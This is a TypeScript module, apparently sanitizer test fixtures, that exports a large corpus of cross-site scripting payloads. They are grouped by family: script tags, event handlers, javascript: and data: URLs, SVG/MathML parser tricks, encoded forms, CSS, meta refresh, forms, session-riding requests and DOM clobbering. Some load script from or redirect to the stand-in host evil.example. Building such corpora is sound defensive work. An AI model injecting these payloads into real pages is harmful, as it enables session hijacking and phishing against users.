/**
 * Hostile HTML from the well-known families, for every place that shows formatted text from the
 * service or from users (dashboard messages, mail bodies, message boards). Each vector is
 * complete in itself (raw-text elements are closed), so the vectors can also be shown joined as
 * one body. A vector that gets through calls alert('xss'), fails on the page's
 * Content-Security-Policy, or makes the reader's browser request an address of the app.
 */
export interface XssVector {
	family: string;
	html: string;
}

const vectors: [family: string, html: string[]][] = [
	[
		'script elements',
		[
			`<script>alert('xss')</script>`,
			`<SCRIPT>alert('xss')</SCRIPT>`,
			`<script src="https://evil.example/x.js"></script>`,
			`<script/src="data:text/javascript,alert('xss')"></script>`,
			`<scr<script>ipt>alert('xss')</scr</script>ipt>`,
			`<script>/*<![CDATA[*/alert('xss')/*]]>*/</script>`,
			`<<script>alert('xss');//<</script>`,
			`<script type="module">alert('xss')</script>`,
			`<template><script>alert('xss')</script></template>`,
			`<div><script\n>alert('xss')</script\n></div>`
		]
	],
	[
		'event attributes',
		[
			`<img src=x onerror=alert('xss')>`,
			`<img src=x oNeRrOr=alert('xss')>`,
			`<img/src=x/onerror=alert('xss')>`,
			`<img src=x onerror="&#97;lert('xss')">`,
			`<img src=x onerror=alert\`xss\`>`,
			`<body onload=alert('xss')>`,
			`<body onpageshow=alert('xss')>`,
			`<details open ontoggle=alert('xss')></details>`,
			`<video><source onerror=alert('xss')></video>`,
			`<audio src=x onerror=alert('xss')></audio>`,
			`<input autofocus onfocus=alert('xss')>`,
			`<marquee onstart=alert('xss')>text</marquee>`,
			`<div onmouseover=alert('xss')>hover</div>`,
			`<a onclick=alert('xss')>click</a>`,
			`<p onpointerenter=alert('xss')>point</p>`,
			`<select autofocus onfocus=alert('xss')></select>`,
			`<textarea autofocus onfocus=alert('xss')></textarea>`,
			`<style onload=alert('xss')></style>`,
			`<image src=x onerror=alert('xss')>`,
			`<picture><source srcset=x><img src=x onerror=alert('xss')></picture>`,
			`<table background="x" onerror=alert('xss')><tr><td>t</td></tr></table>`,
			`<div tabindex=1 onfocusin=alert('xss') autofocus>focus</div>`
		]
	],
	[
		'script and data addresses in every address attribute',
		[
			`<a href="javascript:alert('xss')">link</a>`,
			`<a href="data:text/html,<script>alert('xss')</script>">link</a>`,
			`<area href="javascript:alert('xss')">`,
			`<img src="javascript:alert('xss')">`,
			`<img src="data:text/html;base64,PHNjcmlwdD5hbGVydCgneHNzJyk8L3NjcmlwdD4=">`,
			`<img src="data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoJ3hzcycpPjwvc3ZnPg==">`,
			`<iframe src="javascript:alert('xss')"></iframe>`,
			`<iframe src="data:text/html,<script>alert('xss')</script>"></iframe>`,
			`<embed src="javascript:alert('xss')">`,
			`<embed src="data:text/html;base64,PHNjcmlwdD5hbGVydCgneHNzJyk8L3NjcmlwdD4=">`,
			`<object data="javascript:alert('xss')"></object>`,
			`<object data="data:text/html;base64,PHNjcmlwdD5hbGVydCgneHNzJyk8L3NjcmlwdD4="></object>`,
			`<video poster="javascript:alert('xss')"></video>`,
			`<video src="javascript:alert('xss')"></video>`,
			`<audio src="data:text/html,<script>alert('xss')</script>"></audio>`,
			`<video><source src="javascript:alert('xss')"></video>`,
			`<video><track src="javascript:alert('xss')"></video>`,
			`<blockquote cite="javascript:alert('xss')">q</blockquote>`,
			`<q cite="javascript:alert('xss')">q</q>`,
			`<ins cite="javascript:alert('xss')">i</ins>`,
			`<img src=x longdesc="javascript:alert('xss')">`,
			`<img src=x usemap="javascript:alert('xss')">`,
			`<input type="image" src="javascript:alert('xss')">`,
			`<table background="javascript:alert('xss')"><tr><td>t</td></tr></table>`,
			`<td background="javascript:alert('xss')">t</td>`,
			`<img lowsrc="javascript:alert('xss')">`,
			`<img dynsrc="javascript:alert('xss')">`,
			`<frameset><frame src="javascript:alert('xss')"></frameset>`,
			`<link rel="import" href="data:text/html,<script>alert('xss')</script>">`,
			`<a href="vbscript:msgbox('xss')">link</a>`
		]
	],
	[
		'svg and mathml',
		[
			`<svg><script>alert('xss')</script></svg>`,
			`<svg onload=alert('xss')></svg>`,
			`<svg><animate onbegin=alert('xss') attributeName=x dur=1s></svg>`,
			`<svg><set attributeName=onload to=alert('xss')></svg>`,
			`<svg><a><animate attributeName=href values=javascript:alert('xss') /><text x=20 y=20>Click</text></a></svg>`,
			`<svg><a xlink:href="javascript:alert('xss')"><text x=20 y=20>Click</text></a></svg>`,
			`<svg><use href="data:image/svg+xml;base64,PHN2ZyBpZD0neCcgeG1sbnM9J2h0dHA6Ly93d3cudzMub3JnLzIwMDAvc3ZnJz48aW1hZ2UgaHJlZj0neCcgb25lcnJvcj0nYWxlcnQoMSknLz48L3N2Zz4=#x"/></svg>`,
			`<svg><foreignObject><iframe srcdoc="<script>alert('xss')</script>"></iframe></foreignObject></svg>`,
			`<svg><style><img src=x onerror=alert('xss')></style></svg>`,
			`<svg><title><img src=x onerror=alert('xss')></title></svg>`,
			`<svg></p><style><a id="</style><img src=1 onerror=alert('xss')>"></svg>`,
			`<math href="javascript:alert('xss')">CLICK</math>`,
			`<math><maction actiontype="statusline" xlink:href="javascript:alert('xss')">CLICK</maction></math>`,
			`<math><mtext><table><mglyph><style><img src=x onerror=alert('xss')></style></mglyph></table></mtext></math>`,
			`<math><style><img src=x onerror=alert('xss')></style></math>`,
			`<form><math><mtext></form><form><mglyph><svg><mtext><style><path id="</style><img onerror=alert('xss') src>"></path></style></mtext></svg></mglyph></form></mtext></math></form>`
		]
	],
	[
		'encoded and mixed-case forms',
		[
			`<a href="jav&#x09;ascript:alert('xss')">link</a>`,
			`<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;alert('xss')">link</a>`,
			`<a href="&#x6A;avascript:alert('xss')">link</a>`,
			`<a href="javas&#99;ript:alert('xss')">link</a>`,
			`<a href=" &#14; javascript:alert('xss')">link</a>`,
			`<a href="JaVaScRiPt:alert('xss')">link</a>`,
			`<a href="javascript&colon;alert('xss')">link</a>`,
			`<a href="javascript&#58;alert('xss')">link</a>`,
			`<a href="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058alert('xss')">link</a>`,
			`<a href="java\u0000script:alert('xss')">link</a>`,
			`<a href="DATA:text/html;base64,PHNjcmlwdD5hbGVydCgneHNzJyk8L3NjcmlwdD4=">link</a>`,
			`<img src="jav&#x0A;ascript:alert('xss')">`,
			`<IMG SRC=JaVaScRiPt:alert('xss')>`,
			`<iMg SrC=x OnErRoR=alert('xss')>`,
			`<img src=x onerror=&#x61;&#x6C;&#x65;&#x72;&#x74;&#x28;&#x27;&#x78;&#x73;&#x73;&#x27;&#x29;>`,
			`<a href="\u2028javascript:alert('xss')">link</a>`,
			`<a href="%6A%61%76%61%73%63%72%69%70%74:alert('xss')">link</a>`,
			`<SVG ONLOAD=alert('xss')></SVG>`
		]
	],
	[
		'css',
		[
			`<div style="background-image:url(javascript:alert('xss'))">bg</div>`,
			`<div style="width:expression(alert('xss'))">ie</div>`,
			`<div style="position:fixed;top:0;left:0;width:100%;height:100%;background:white;z-index:9999">Sign in again</div>`,
			`<div style="behavior:url(xss.htc)">b</div>`,
			`<div style="-moz-binding:url(https://evil.example/xss.xml#xss)">m</div>`,
			`<style>@import 'https://evil.example/x.css';</style>`,
			`<style>body{background:url("javascript:alert('xss')")}</style>`,
			`<link rel="stylesheet" href="https://evil.example/x.css">`,
			`<span style="color: red; background: url(/auth/signout)">bg</span>`,
			`<p style="font-size: 12px; position: absolute; top: 0">abs</p>`,
			`<div class="fixed inset-0 z-50 bg-white">Sign in again</div>`,
			`<div style="color:expression(alert('xss'))">c</div>`,
			`<div style="background-color: red; background-image: url(https://evil.example/track.png)">t</div>`,
			`<div style="content: url(/auth/signout)">c</div>`,
			`<span style="font-size: calc(100vw)">big</span>`,
			`<span style="color: red\\;position:fixed">esc</span>`,
			`<div style="transform: scale(50)">scale</div>`
		]
	],
	[
		'meta refresh and base',
		[
			`<meta http-equiv="refresh" content="0;url=javascript:alert('xss')">`,
			`<meta http-equiv="refresh" content="0;url=data:text/html;base64,PHNjcmlwdD5hbGVydCgneHNzJyk8L3NjcmlwdD4=">`,
			`<meta http-equiv="refresh" content="0; url=https://evil.example/phish">`,
			`<meta http-equiv="set-cookie" content="quenby_session=stolen">`,
			`<base href="https://evil.example/">`,
			`<base href="javascript:alert('xss')//">`
		]
	],
	[
		'form actions',
		[
			`<form action="javascript:alert('xss')"><input type=submit></form>`,
			`<form action="/api/auth/signout" method="post"><button>Continue</button></form>`,
			`<form><button formaction="javascript:alert('xss')">go</button></form>`,
			`<input type="image" src="x.png" formaction="javascript:alert('xss')">`,
			`<input type="submit" formaction="javascript:alert('xss')">`,
			`<button form="f" formaction="javascript:alert('xss')">go</button>`,
			`<isindex action="javascript:alert('xss')" type=image>`
		]
	],
	[
		'iframe srcdoc and frames',
		[
			`<iframe srcdoc="<script>alert('xss')</script>"></iframe>`,
			`<iframe srcdoc="&lt;img src=x onerror=alert('xss')&gt;"></iframe>`,
			`<iframe src="/auth/signout"></iframe>`,
			`<iframe src="https://evil.example/phish"></iframe>`,
			`<portal src="https://evil.example/phish"></portal>`
		]
	],
	[
		'requests made with the reader’s session',
		[
			`<img src="/auth/signout">`,
			`<img src="/api/auth/signout">`,
			`<img src="/api/files/storage/../../auth/signout">`,
			`<img src="/api/documents/%2e%2e/%2e%2e/auth/signout">`,
			`<img src="http://127.0.0.1:8787/auth/signout">`,
			`<img src="//evil.example/x.png">`,
			`<img srcset="/auth/signout 1x">`,
			`<video poster="/auth/signout"></video>`,
			`<audio src="/api/auth/signout"></audio>`,
			`<link rel="prefetch" href="/auth/signout">`,
			`<a ping="/api/auth/signout" href="#">ping</a>`,
			`<input type="image" src="/auth/signout">`,
			`<img src="/api/documents/doc/download?preview=true&amp;next=/auth/signout">`,
			`<img src="blob:http://127.0.0.1:8787/00000000-0000-0000-0000-000000000000">`
		]
	],
	[
		'parser confusion',
		[
			`<noscript><p title="</noscript><img src=x onerror=alert('xss')>"></p></noscript>`,
			`<xmp><img src=x onerror=alert('xss')></xmp>`,
			`<title><img src=x onerror=alert('xss')></title>`,
			`<textarea><img src=x onerror=alert('xss')></textarea>`,
			`<noembed><img src=x onerror=alert('xss')></noembed>`,
			`<a title="</a><img src=x onerror=alert('xss')>">t</a>`,
			`<!--<img src="--><img src=x onerror=alert('xss')//">`,
			`<![CDATA[<img src=x onerror=alert('xss')>]]>`,
			`<img name="cookie"><form name="body"></form>`,
			`<img id="getElementById" name="getElementById">`,
			`<div id="__QUENBY__"></div>`,
			`<p>safe</p><img src=x onerror=alert('xss')// >`
		]
	]
];

export const XSS_CORPUS: readonly XssVector[] = vectors.flatMap(([family, list]) =>
	list.map((html) => ({ family, html }))
);
